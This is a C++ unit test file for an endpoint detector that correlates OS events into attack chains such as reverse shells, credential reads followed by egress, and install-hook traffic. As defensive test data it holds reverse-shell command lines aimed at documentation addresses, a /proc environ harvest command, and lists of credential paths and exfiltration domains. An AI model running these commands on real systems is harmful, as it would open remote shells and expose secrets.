/*
 * Checks the detector's chain library from three sides: its patterns as plain text searches, its
 * definitions as a fixed table, and its behaviour once loaded into a ChainEngine. The scenario
 * part builds synthetic events with a small fluent wrapper, feeds them one by one to an engine of
 * their own, and compares the ids of the returned matches with an exact ordered list. Helper
 * functions give each kind of event the shape it has for one source, such as a process spawn or a
 * write with no known process. Library order links the last two parts: the identity table pins it,
 * and scenarios in which two chains match expect their ids in that same order.
 */
#include "chain_detector/chains.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "base/regex.h"
#include "chain_detector/engine.h"

namespace bastrel::detector {
namespace {

// ---- Patterns --------------------------------------------------------------

TEST(ChainPatternsTest, AllCompile) {
  // The checks are EXPECT rather than ASSERT, so one broken pattern does not hide the ones after
  // it. The trace adds the pattern's name to a failure, since the regex error alone would not say
  // which constant is at fault.
  for (const NamedPattern& p : NAMED_PATTERNS) {
    SCOPED_TRACE(p.name);
    // A bad pattern still yields an object here, and the fault is read from it through ok() and
    // error().
    const auto re = base::Regex::compile(p.pattern);
    EXPECT_TRUE(re->ok()) << re->error();
  }
  // The two host patterns are named outright, so they are checked whether or not the named table
  // lists them. A braced list in a range-for needs one common element type, so a constant of
  // another type added here would not compile.
  for (std::string_view p : {GITHUB_HOSTS, GITHUB_API_HOST}) {
    EXPECT_TRUE(base::Regex::compile(p)->ok()) << p;
  }
}

// The patterns are searched for anywhere in the text, so a whole-name or start-of-path rule holds
// only where the pattern carries its own anchors. That is why "/tmp/x" is wanted for DROP_DIRS
// while "/private/tmp/x" is not, and why "my-train-job" is enough for ML_NODE_PROCS.
TEST(ChainPatternsTest, MatchAsSearchIgnoringCase) {
  struct Case {
    // Only a view: the characters belong to the pattern constant, which has to outlive the table.
    std::string_view pattern;
    // Built from a literal, so the text would end at an embedded NUL. Rows may hold bytes that are
    // not valid UTF-8, because std::string does not check its contents.
    std::string text;
    bool want;
  };
  const Case cases[] = {
      // Linux roots anchored at the start; cache and temp directories anywhere.
      {DROP_DIRS, "/tmp/x", true},
      {DROP_DIRS, "/TMP/x", true},
      {DROP_DIRS, "/var/tmp/a/b", true},
      {DROP_DIRS, "/dev/shm/x", true},
      {DROP_DIRS, "/private/tmp/x", false},
      {DROP_DIRS, "/tmp", false},
      {DROP_DIRS, "/x/Library/Caches/y", true},
      {DROP_DIRS, "/Users/dev/Library/Caches/y", true},
      {DROP_DIRS, "/C:/Users/dev/AppData/Local/Temp/a.exe", true},
      {DROP_DIRS, "C:\\Users\\dev\\AppData\\Local\\Temp\\a.exe", false},
      {DROP_DIRS, "/tmp/\xff\xfe", true},  // invalid UTF-8 still matches
      // Whole-name process patterns; "$" also matches before a final line feed.
      {SHELL_INTERPRETERS, "bash", true},
      {SHELL_INTERPRETERS, "BASH", true},
      {SHELL_INTERPRETERS, "bash\n", true},
      {SHELL_INTERPRETERS, "bash\n\n", false},
      {SHELL_INTERPRETERS, "ba\nsh", false},
      {SHELL_INTERPRETERS, "python3.11", true},
      {SHELL_INTERPRETERS, "python", true},
      {SHELL_INTERPRETERS, "python3-config", false},
      {SHELL_INTERPRETERS, "bash5", false},
      {SHELL_INTERPRETERS, "/bin/bash", false},
      {SHELL_INTERPRETERS, "bash\xff", false},
      {WEB_SERVER_PROCS, "nginx", true},
      {WEB_SERVER_PROCS, "nginx: worker", false},
      {FORKING_SERVER_PROCS, "php-fpm", true},
      {FORKING_SERVER_PROCS, "gunicorn", true},
      {SSH_CLIENT_PROCS, "SFTP", true},
      {SSH_CLIENT_PROCS, "\xC5\xBFsh", true},  // long s folds to s
      {SSH_CLIENT_PROCS, "ssh-agent", false},
      {PACKAGE_MANAGER_PROCS, "pip3", true},
      {PACKAGE_MANAGER_PROCS, "pipx", false},
      // Marker process patterns match anywhere in the name.
      {ML_NODE_PROCS, "my-train-job", true},
      {ML_NODE_PROCS, "Triton_Inference_Server", true},
      {ML_NODE_PROCS, "nginx", false},
      {TOKENIZER_PROCS, "huggingface-fast-tokenizer", true},
      {TOKENIZER_PROCS,
       "to\xE2\x84\xAA"
       "enizer",
       true},  // Kelvin sign folds to k
      {TOKENIZER_PROCS, "token-server", false},
      {TRAINING_PROCS, "accelerate-launch", true},
      {TRAINING_PROCS, "accelerate", false},
      {ML_ORCHESTRATOR_PROCS, "ray::IDLE", true},
      // Reverse shells.
      {REVERSE_SHELL_ARGS, "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", true},
      {REVERSE_SHELL_ARGS, "bash\xC2\xA0-i", true},       // no-break space is white space
      {REVERSE_SHELL_ARGS, "bash\xE2\x80\x8B-i", false},  // zero-width space is not
      {REVERSE_SHELL_ARGS, "nc 203.0.113.7 4444 -e /bin/sh", true},
      {REVERSE_SHELL_ARGS, "ncat 203.0.113.7 4444 -e sh", true},
      {REVERSE_SHELL_ARGS, "xnc 203.0.113.7 -e sh", false},
      {REVERSE_SHELL_ARGS, "\xC3\xB1nc 203.0.113.7 -e sh", false},  // n-tilde is a word character
      {REVERSE_SHELL_ARGS, "nc 203.0.113.7 -e\xC3\xA9", false},
      {REVERSE_SHELL_ARGS, "(nc 203.0.113.7 -e)", true},
      {REVERSE_SHELL_ARGS, "nc 203.0.113.7 -eval", false},
      {REVERSE_SHELL_ARGS, "nc -lvp 4444", false},
      {REVERSE_SHELL_ARGS, "socat TCP:203.0.113.7:80 EXEC:sh", true},
      {REVERSE_SHELL_ARGS, "python3 -c import socket;s=socket.socket();s.connect((h,p))", true},
      // Credential paths.
      {CREDENTIAL_PATHS_EXPANDED, "/srv/app/.env", true},
      {CREDENTIAL_PATHS_EXPANDED, "/srv/app/.env.local", true},
      {CREDENTIAL_PATHS_EXPANDED, "/srv/app/.envoy", false},
      {CREDENTIAL_PATHS_EXPANDED, "/srv/app/.env\n", true},
      {CREDENTIAL_PATHS_EXPANDED, "/proc/1234/environ", true},
      {CREDENTIAL_PATHS_EXPANDED, "/proc/\xD9\xA1\xD9\xA2/environ", true},  // Unicode digits
      {CREDENTIAL_PATHS_EXPANDED, "/proc/self/maps", true},
      {CREDENTIAL_PATHS_EXPANDED, "/proc/net/environ", false},
      {CREDENTIAL_PATHS_EXPANDED, "/home/u/.bash_history", true},
      {CREDENTIAL_PATHS_EXPANDED, "/home/u/.bash_history.bak", false},
      {CREDENTIAL_PATHS_EXPANDED, "/home/u/.config/Google/Chrome/Default/Login Data", true},
      {CREDENTIAL_PATHS_EXPANDED, "/home/u/.nuget/packages/nuget.config", true},
      {CREDENTIAL_PATHS_EXPANDED, "/C:/Users/u/PSReadLine/ConsoleHost_history.txt", true},
      {CREDENTIAL_PATHS_EXPANDED, "/home/u/notes.txt", false},
      {SENSITIVE_CREDENTIAL_PATHS, "/etc/ssh/ssh_host_ed25519_key", true},
      {SENSITIVE_CREDENTIAL_PATHS, "/home/u/.aws/config", false},
      // Persistence, checkpoints, skill stores.
      {PERSISTENCE_PATHS, "/etc/cron.d/job", true},
      {PERSISTENCE_PATHS, "/home/u/.bashrc", true},
      {PERSISTENCE_PATHS, "/home/u/.bashrc.bak", false},
      {PERSISTENCE_PATHS, "/home/u/sub/.bashrc", false},
      {PERSISTENCE_PATHS, "/root/.zshrc", true},
      {DROPPED_CHECKPOINT_PATHS, "/tmp/m.PT", true},
      {DROPPED_CHECKPOINT_PATHS, "/dev/shm/a/b.gguf", true},
      {DROPPED_CHECKPOINT_PATHS, "/tmp/m.pt.part", false},
      {DROPPED_CHECKPOINT_PATHS, "/private/tmp/m.pt", false},
      {SKILL_STORE_PATHS, "/home/u/.claude/skills/x/SKILL.md", true},
      {SKILL_STORE_PATHS, "/home/u/.claude/skills/x/skill.md", true},
      {SKILL_STORE_PATHS, "/home/u/.claude/skills/x/README.md", false},
      {SKILL_STORE_PATHS, "/home/u/.vibe-trading/skills/any", true},
      // Addresses.
      {INTERNAL_NETWORK_HOSTS, "172.31.255.255", true},
      {INTERNAL_NETWORK_HOSTS, "172.32.0.1", false},
      {INTERNAL_NETWORK_HOSTS, "11.0.0.1", false},
      {INTERNAL_NETWORK_HOSTS, "FE80::1", true},
      {INTERNAL_NETWORK_HOSTS, "", false},
      // Exfiltration channels: path-bearing alternatives never match a bare host.
      {C2_EGRESS_DOMAINS, "discord.com", false},
      {C2_EGRESS_DOMAINS, "api.telegram.org", false},
      {C2_EGRESS_DOMAINS, "discord.gg", true},
      {C2_EGRESS_DOMAINS, "abc.ngrok-free.app", true},
      {C2_EGRESS_DOMAINS, "ngrok.app", true},
      {C2_EGRESS_DOMAINS, "PASTEBIN.COM", true},
      {C2_EGRESS_DOMAINS, "x.workers.dev", true},
      {C2_EGRESS_DOMAINS, "workers.dev", false},
      {C2_EGRESS_DOMAINS, "a.duckdns.org.example", true},
      {C2_EGRESS_DOMAINS, "a.no-ip.org", true},
      {C2_EGRESS_DOMAINS, "example.com", false},
      // The code-hosting service's domains.
      {GITHUB_HOSTS, "github.com", true},
      {GITHUB_HOSTS, "GitHub.com", true},
      {GITHUB_HOSTS, "codeload.github.com", true},
      {GITHUB_HOSTS, "objects.githubusercontent.com", true},
      {GITHUB_HOSTS, "github.com\n", true},
      {GITHUB_HOSTS, "notgithub.com", false},
      {GITHUB_HOSTS, "github.com.attacker.example", false},
      {GITHUB_API_HOST, "api.github.com", true},
      {GITHUB_API_HOST, "uploads.api.github.com", false},
  };
  for (const Case& c : cases) {
    // The pattern is cut to 40 characters to keep failure output readable; substr clips by itself
    // when the pattern is shorter. The explicit std::string is needed because a string_view cannot
    // be joined to a literal with a plus sign in older standards.
    SCOPED_TRACE(std::string(c.pattern.substr(0, 40)) + " ~ " + c.text);
    // Goes through compile_step_pattern, not base::Regex::compile as in the test above, so the
    // case folding and white space rules expected by the rows are those of step patterns.
    EXPECT_EQ(compile_step_pattern(c.pattern)->search(c.text), c.want);
  }
}

// ---- The library -----------------------------------------------------------

TEST(ChainLibraryTest, OrderAndIdentity) {
  // Pins every chain's place, id, severity, tag, window and step count. A chain added in the
  // middle of the library needs its row at the same index, otherwise each later row fails too.
  // Order is part of the contract because the scenarios below compare ids in sequence.
  struct Row {
    std::string_view id;
    std::string_view severity;
    std::string_view tag;
    // Compared with exact equality, which works because whole seconds such as 120.0 have an exact
    // double value. A window with a fraction would have to be written the same way in both places.
    double window;
    std::size_t steps;
  };
  // The rows follow the numbering 1 to 21 used by the scenario comments further down. One-step
  // chains have a window of 5 seconds, apart from the two respawn storms: these count repeats of
  // their single step, so their 60 seconds decide how many spawns fall together.
  const Row rows[] = {
      {"download_then_execute", "critical", "execution_ordering", 120.0, 2},
      {"download_write_delay_execute", "critical", "execution_ordering", 120.0, 3},
      {"web_server_spawns_shell", "critical", "capability_acquisition", 5.0, 1},
      {"tokenizer_outbound_network", "high", "capability_acquisition", 5.0, 1},
      {"training_worker_raw_socket", "high", "trust_flow", 5.0, 1},
      {"inference_node_ssh_access", "critical", "capability_acquisition", 5.0, 1},
      {"checkpoint_dropped_in_temp", "high", "provenance", 5.0, 1},
      {"worker_respawn_storm", "high", "execution_ordering", 60.0, 1},
      {"ml_worker_respawn_storm", "high", "execution_ordering", 60.0, 1},
      {"ml_process_spawns_shell", "critical", "capability_acquisition", 5.0, 1},
      {"persistence_path_write", "critical", "capability_acquisition", 5.0, 1},
      {"server_initiates_ssh", "critical", "capability_acquisition", 5.0, 1},
      {"runtime_package_install", "high", "capability_acquisition", 5.0, 1},
      {"reverse_shell_connection", "critical", "capability_acquisition", 5.0, 1},
      {"credential_read_c2_egress", "critical", "capability_acquisition", 300.0, 2},
      {"credential_read_any_egress", "high", "capability_acquisition", 120.0, 2},
      {"registry_cred_then_publish", "critical", "trust_flow", 180.0, 2},
      {"untrusted_fetch_to_skillstore_write", "medium", "provenance", 300.0, 2},
      {"install_hook_github_egress", "medium", "trust_flow", 120.0, 2},
      {"install_hook_github_api_egress", "critical", "trust_flow", 120.0, 2},
      {"procfs_environ_harvest_egress", "critical", "capability_acquisition", 120.0, 2},
  };
  // Has to be an ASSERT: the loop below uses an index into CHAINS to read rows, and a library
  // longer than the table would read past its end.
  ASSERT_EQ(CHAINS.size(), std::size(rows));
  // An index keyed by id holds one entry per id, so two chains sharing an id would make it smaller
  // than the library and fail here.
  ASSERT_EQ(CHAINS_BY_ID.size(), CHAINS.size());
  for (std::size_t i = 0; i < CHAINS.size(); ++i) {
    // Must stay a reference. The last check in the loop compares this address with the one in the
    // index, and a copy would have an address of its own.
    const ChainDefinition& c = CHAINS[i];
    SCOPED_TRACE(rows[i].id);
    EXPECT_EQ(c.chain_id, rows[i].id);
    EXPECT_EQ(c.severity, rows[i].severity);
    EXPECT_EQ(c.physics_violation, rows[i].tag);
    EXPECT_EQ(c.time_window_seconds, rows[i].window);
    EXPECT_EQ(c.steps.size(), rows[i].steps);
    EXPECT_FALSE(c.description.empty());
    // No chain in the library has a suppression pattern, so an empty result in the scenarios below
    // cannot come from one. Giving a chain such a pattern means changing this check as well.
    EXPECT_FALSE(c.suppress_if_process_matches.has_value());
    // The index has to point at the element inside CHAINS, not at a copy, so CHAINS must not move
    // its elements once the index is built. A missing id makes at() throw, which ends the test as
    // a failure instead of going on to the next row.
    EXPECT_EQ(CHAINS_BY_ID.at(std::string(rows[i].id)), &c);
  }
  // Compares addresses, not contents: the accessor must hand out the same object as the global, so
  // that pointers taken from either one agree.
  EXPECT_EQ(&CHAINS, &chain_library());
}

// ---- Scenarios through the engine ------------------------------------------

constexpr double T0 = 1'700'000'000.0;

// Wraps an OSEvent so that a scenario can state just the fields it cares about; the rest keep
// their defaults. Setters return a reference to the same object, which for a helper's result is a
// temporary. Copying it into a list within the same expression is fine, but keeping the reference
// beyond that expression would leave it dangling.
struct Ev {
  OSEvent e;
  // Times are given as seconds after T0, so a row can be checked against a window by simple
  // subtraction: events at 10 and 14 are 4 seconds apart. At this size a double still resolves
  // well under a microsecond, so offsets such as 12.5 are kept exactly.
  Ev(EventType type, double at, std::int64_t pid) {
    e.event_type = type;
    e.timestamp = T0 + at;
    e.pid = pid;
  }
  // The comma makes the assignment run first and then returns the event itself, which keeps the
  // setter on one line. The other one-line setters work the same way.
  Ev& name(std::string n) { return e.process_name = std::move(n), *this; }
  Ev& cmd(std::string c) { return e.process_cmdline = std::move(c), *this; }
  // Lists ancestor pids with the nearest first: a child of 610 is given {610, 600, 500}, where 610
  // itself has {600, 500}.
  Ev& lineage(std::vector<std::int64_t> l) { return e.lineage = std::move(l), *this; }
  Ev& path(std::string p) { return e.file_path = std::move(p), *this; }
  // The parent's name is kept under a key in extra, not in a field of its own. The spawn scenarios
  // depend on it: bash under "nginx" must match, while the same bash under "nginx-helper" must
  // not.
  Ev& parent(std::string p) { return e.extra.set("parent_name", std::move(p)), *this; }
  // Also marks the connection as TCP, so a call to socket() has to come after this one to have an
  // effect. The raw socket scenario does so by calling it on the result of connect().
  Ev& ip(std::string a, std::int64_t port = 443) {
    e.remote_ip = std::move(a);
    e.remote_port = port;
    e.extra.set("socket_kind", "tcp");
    return *this;
  }
  // The name is set apart from the address, and connections without this call leave it at its
  // default. It decides the tunnel case: the same address counts as a C2 channel with
  // "abc.ngrok-free.app" but only as ordinary egress with "example.com".
  Ev& host(std::string h) { return e.dns_host = std::move(h), *this; }
  Ev& socket(std::string kind) { return e.extra.set("socket_kind", std::move(kind)), *this; }
  Ev& extra(std::string k, std::string v) { return e.extra.set(std::move(k), std::move(v)), *this; }
};

// The child's name comes first and the parent's second. Both are strings, so swapping them
// compiles and only shows as a scenario that no longer matches.
Ev spawn(double at, std::int64_t pid, std::string name, std::string parent) {
  Ev ev(EventType::PROCESS_SPAWN, at, pid);
  ev.name(std::move(name)).parent(std::move(parent));
  return ev;
}
// Leaves the process name unset, since the scenarios that use it relate the execution to the
// download by ancestry. Pid 400 with ancestors {200, 100} shares them with downloader 300 and
// matches, even in the row that has no spawn for 400; pid 500 under {900} does not.
Ev execute(double at, std::int64_t pid, std::string path) {
  Ev ev(EventType::FILE_EXECUTE, at, pid);
  ev.path(std::move(path));
  return ev;
}
// Uses the default port 443 and the TCP kind from ip(). Lineage is left out and must be added by
// rows whose chain depends on how processes are related.
Ev connect(double at, std::int64_t pid, std::string name, std::string ip) {
  Ev ev(EventType::NETWORK_CONNECT, at, pid);
  ev.name(std::move(name)).ip(std::move(ip));
  return ev;
}
// A write seen by the filesystem watcher: no process.
Ev fs_write(double at, std::string path) {
  // Pid 0 with no process name stands for an unknown writer. A chain that looks only at the path
  // still matches, as for a checkpoint in /tmp, while one that also needs a certain process does
  // not, as for a cron job written this way.
  Ev ev(EventType::FILE_WRITE, at, 0);
  ev.path(std::move(path)).extra("source", "fs_watcher");
  return ev;
}
// A read seen by the audit watcher.
Ev audited_read(double at, std::int64_t pid, std::string name, std::string path) {
  // A read has the same event type as a write; the access value set below is what tells them
  // apart. Unlike a watcher event it carries a pid and a process name, so chains that ask who
  // touched the file can match.
  Ev ev(EventType::FILE_WRITE, at, pid);
  ev.name(std::move(name)).path(std::move(path)).parent("");
  ev.extra("source", "auditd").extra("access", "read");
  return ev;
}

// Makes count sibling spawns, the last one at (count - 1) * spacing seconds. Ten at a spacing of 7
// end at 63 seconds, outside the 60-second window, so no storm is expected. Ten at 1 end at 9
// seconds and match, while nine at the same pace are one short. A spacing of 0 puts all of them at
// one instant, as when a single poll finds them.
std::vector<Ev> storm(std::string parent, std::string worker, int count, double spacing) {
  std::vector<Ev> out;
  for (int i = 0; i < count; ++i) {
    // Each worker gets its own pid, from 201 upwards, so the spawns count as separate processes.
    // The two names are copied, not moved, because later rounds need them again.
    out.push_back(spawn(i * spacing, 201 + i, worker, parent));
    // Every worker has the same ancestor 100, which makes them siblings from one server and not
    // unrelated processes with equal names.
    out.back().lineage({100});
  }
  return out;
}

struct Scenario {
  std::string what;
  // Fed to the engine in the order listed; nothing sorts them by timestamp, so rows have to be
  // written in time order.
  std::vector<Ev> events;
  std::vector<std::string> want;  // chain ids returned over the stream, in order
};

// A downloader (pid 300) under a shell (200) connects out; a later child of
// the shell (400) runs a file.
const std::vector<std::int64_t> SHELL_CHILD = {200, 100};

// Each numbered group has a case where its chain matches and at least one close variant where it
// does not. The expected list covers the whole library, not just the group's own chain. Reading
// "/home/u/.npmrc" before external traffic therefore also yields credential_read_any_egress, and
// an empty list means that no chain matched at all.
std::vector<Scenario> scenarios() {
  // Offsets are chosen against the windows in the identity table. An environment harvest at 0
  // followed by traffic at 20 is inside the 120 seconds, while traffic at 121 is just outside. In
  // group 2, the connection at 10, the write at 12.5 and the execution at 14 complete both
  // download chains; running "/tmp/y" after "/tmp/x" was written leaves only the two-step one.
  return {
      // 1. download_then_execute
      {"download then execute from /tmp",
       {connect(10, 300, "curl", "203.0.113.5").lineage(SHELL_CHILD),
        spawn(14, 400, "x", "bash").lineage(SHELL_CHILD),
        execute(14, 400, "/tmp/x").lineage(SHELL_CHILD)},
       {"download_then_execute"}},
      {"execution by an unrelated process family",
       {connect(10, 300, "curl", "203.0.113.5").lineage(SHELL_CHILD),
        execute(14, 500, "/tmp/x").lineage({900})},
       {}},
      // 2. download_write_delay_execute
      {"download, write, execute the same file",
       {connect(10, 300, "curl", "203.0.113.5").lineage(SHELL_CHILD), fs_write(12.5, "/tmp/x"),
        spawn(14, 400, "x", "bash").lineage(SHELL_CHILD),
        execute(14, 400, "/tmp/x").lineage(SHELL_CHILD)},
       {"download_then_execute", "download_write_delay_execute"}},
      {"the executed file is not the written one",
       {connect(10, 300, "curl", "203.0.113.5").lineage(SHELL_CHILD), fs_write(12.5, "/tmp/x"),
        execute(14, 400, "/tmp/y").lineage(SHELL_CHILD)},
       {"download_then_execute"}},
      // 3. web_server_spawns_shell
      {"web server spawns a shell",
       {spawn(0, 700, "bash", "nginx").lineage({50})},
       {"web_server_spawns_shell"}},
      {"a shell whose name ends in a line feed",
       {spawn(0, 700, "bash\n", "nginx").lineage({50})},
       {"web_server_spawns_shell"}},
      {"parent only resembles a web server",
       {spawn(0, 700, "bash", "nginx-helper").lineage({50})},
       {}},
      // 4. tokenizer_outbound_network (no address test: loopback counts)
      {"tokenizer connects to loopback",
       {connect(0, 710, "tokenizer_worker", "127.0.0.1")},
       {"tokenizer_outbound_network"}},
      {"a process that is no tokenizer", {connect(0, 710, "token-server", "203.0.113.9")}, {}},
      // 5. training_worker_raw_socket
      {"training worker opens a raw socket",
       {connect(0, 720, "train_worker", "203.0.113.9").socket("raw")},
       {"training_worker_raw_socket"}},
      {"training worker on tcp", {connect(0, 720, "train_worker", "203.0.113.9")}, {}},
      // 6. inference_node_ssh_access
      {"serving process reads an SSH key",
       {audited_read(0, 730, "vllm-server", "/home/svc/.ssh/id_ed25519")},
       {"inference_node_ssh_access"}},
      {"the same file written by an unknown process",
       {fs_write(0, "/home/svc/.ssh/id_ed25519")},
       {}},
      // 7. checkpoint_dropped_in_temp
      {"checkpoint in /tmp",
       {fs_write(0, "/tmp/model.safetensors")},
       {"checkpoint_dropped_in_temp"}},
      {"partial download of a checkpoint", {fs_write(0, "/tmp/model.safetensors.part")}, {}},
      // 8. worker_respawn_storm
      {"ten workers of one server in a poll",
       storm("gunicorn", "gunicorn", 10, 0.0),
       {"worker_respawn_storm"}},
      {"ten workers spread over 63 s", storm("gunicorn", "gunicorn", 10, 7.0), {}},
      // 9. ml_worker_respawn_storm
      {"ten workers of an ML launcher",
       storm("torchrun", "pt_worker", 10, 1.0),
       {"ml_worker_respawn_storm"}},
      {"nine workers of an ML launcher", storm("torchrun", "pt_worker", 9, 1.0), {}},
      // 10. ml_process_spawns_shell
      {"ML server spawns a shell",
       {spawn(0, 740, "sh", "ollama").lineage({60})},
       {"ml_process_spawns_shell"}},
      {"ML server spawns a tool whose name begins like a shell",
       {spawn(0, 740, "shellcheck", "ollama").lineage({60})},
       {}},
      // 11. persistence_path_write
      {"web server writes a cron job",
       {audited_read(0, 750, "nginx", "/etc/cron.d/job")},
       {"persistence_path_write"}},
      {"a cron job written by an unknown process", {fs_write(0, "/etc/cron.d/job")}, {}},
      // 12. server_initiates_ssh
      {"ML router starts ssh",
       {spawn(0, 760, "ssh", "tgi-router").lineage({61})},
       {"server_initiates_ssh"}},
      {"web server starts an ssh-agent", {spawn(0, 760, "ssh-agent", "nginx").lineage({61})}, {}},
      // 13. runtime_package_install
      {"model server runs conda",
       {spawn(0, 770, "conda", "torchserve").lineage({62})},
       {"runtime_package_install"}},
      {"model server runs pip: graded as ordinary work and dropped",
       {spawn(0, 770, "pip", "torchserve").lineage({62})},
       {}},
      {"a shell runs conda", {spawn(0, 770, "conda", "bash").lineage({62})}, {}},
      // 14. reverse_shell_connection
      {"interactive shell on a network device",
       {spawn(0, 780, "bash", "sshd").cmd("bash -i >& /dev/tcp/203.0.113.7/4444 0>&1")},
       {"reverse_shell_connection"}},
      {"netcat listening", {spawn(0, 780, "nc", "sshd").cmd("nc -lvp 4444")}, {}},
      {"netcat handing a shell to a remote host",
       {spawn(0, 780, "nc", "sshd").cmd("nc 203.0.113.7 4444 -e /bin/sh")},
       {"reverse_shell_connection"}},
      {"a word that only ends in nc",
       {spawn(0, 780, "nc", "sshd").cmd("\xC3\xB1nc 203.0.113.7 4444 -e /bin/sh")},
       {}},
      // 15. credential_read_c2_egress (16 completes as well)
      {"cloud credentials then a tunnel host",
       {fs_write(0, "/home/u/.aws/credentials"),
        connect(30, 800, "curl", "203.0.113.20").host("abc.ngrok-free.app")},
       {"credential_read_c2_egress", "credential_read_any_egress"}},
      {"cloud credentials then an ordinary host",
       {fs_write(0, "/home/u/.aws/credentials"),
        connect(30, 800, "curl", "203.0.113.20").host("example.com")},
       {"credential_read_any_egress"}},
      // 16. credential_read_any_egress
      {"kube config read then external traffic",
       {audited_read(0, 810, "kubectl", "/home/u/.kube/config"),
        connect(60, 810, "kubectl", "198.51.100.4")},
       {"credential_read_any_egress"}},
      {"kube config read then internal traffic",
       {audited_read(0, 810, "kubectl", "/home/u/.kube/config"),
        connect(60, 810, "kubectl", "10.0.0.5")},
       {}},
      // 17. registry_cred_then_publish
      {"npm token then external traffic",
       {fs_write(0, "/home/u/.npmrc"), connect(100, 820, "node", "104.16.0.35")},
       {"credential_read_any_egress", "registry_cred_then_publish"}},
      {"a backup of the npm token",
       {fs_write(0, "/home/u/.npmrc.bak"), connect(100, 820, "node", "104.16.0.35")},
       {}},
      // 18. untrusted_fetch_to_skillstore_write
      {"fetch then a skill file",
       {connect(0, 830, "assistant", "203.0.113.30"),
        fs_write(100, "/home/u/.claude/skills/notes/SKILL.md")},
       {"untrusted_fetch_to_skillstore_write"}},
      {"fetch then another file in the skill directory",
       {connect(0, 830, "assistant", "203.0.113.30"),
        fs_write(100, "/home/u/.claude/skills/notes/README.md")},
       {}},
      // 19. install_hook_github_egress
      {"install script's child reaches a GitHub host",
       {spawn(0, 610, "sh", "npm").cmd("sh -c node install.js").lineage({600, 500}),
        connect(3, 620, "node", "140.82.112.4")
            .host("codeload.github.com")
            .lineage({610, 600, 500})},
       {"install_hook_github_egress"}},
      {"install script's child reaches a look-alike host",
       {spawn(0, 610, "sh", "npm").cmd("sh -c node install.js").lineage({600, 500}),
        connect(3, 620, "node", "198.51.100.9")
            .host("github.com.attacker.example")
            .lineage({610, 600, 500})},
       {}},
      // 20. install_hook_github_api_egress (the API host is a GitHub host too)
      {"install script reaches the API host",
       {spawn(0, 610, "bash", "pnpm").lineage({600, 500}),
        connect(3, 610, "bash", "140.82.112.6").host("api.github.com").lineage({600, 500})},
       {"install_hook_github_egress", "install_hook_github_api_egress"}},
      {"install script reaches a sub-domain of the API host",
       {spawn(0, 610, "bash", "pnpm").lineage({600, 500}),
        connect(3, 610, "bash", "140.82.112.6").host("uploads.api.github.com").lineage({600, 500})},
       {"install_hook_github_egress"}},
      {"unrelated process reaches the API host",
       {spawn(0, 610, "bash", "pnpm").lineage({600, 500}),
        connect(3, 990, "python3", "140.82.112.6").host("api.github.com").lineage({980})},
       {}},
      // 21. procfs_environ_harvest_egress
      {"environment harvest then any external traffic",
       {spawn(0, 900, "cat", "bash").cmd("cat /proc/1234/environ").lineage({890}),
        connect(20, 950, "python3", "203.0.113.40").lineage({940})},
       {"procfs_environ_harvest_egress"}},
      {"other procfs file",
       {spawn(0, 900, "cat", "bash").cmd("cat /proc/net/environ").lineage({890}),
        connect(20, 950, "python3", "203.0.113.40").lineage({940})},
       {}},
      {"environment harvest then traffic too late",
       {spawn(0, 900, "cat", "bash").cmd("cat /proc/self/environ").lineage({890}),
        connect(121, 950, "python3", "203.0.113.40").lineage({940})},
       {}},
  };
}

TEST(ChainLibraryTest, ScenariosThroughTheEngine) {
  // The table is a temporary, but the range-for keeps it alive for the whole loop, so the
  // references into it stay valid.
  for (const Scenario& s : scenarios()) {
    SCOPED_TRACE(s.what);
    // A new engine for each scenario is essential: rows reuse the same pids and the same T0, so
    // events remembered from one row could complete a chain in the next.
    ChainEngine engine(CHAINS);
    std::vector<std::string> got;
    for (const Ev& ev : s.events) {
      // Collects matches after every event, so a chain that matches too early or more than once
      // leaves an extra id in the list. A storm of ten spawns, for instance, has to report its id
      // exactly once.
      for (const ChainMatch& m : engine.ingest(ev.e)) got.push_back(m.chain_id);
    }
    // Compares length, content and order together, so a change in the order in which the engine
    // reports two chains fails here even when both are found.
    EXPECT_EQ(got, s.want);
  }
}

}  // namespace
}  // namespace bastrel::detector
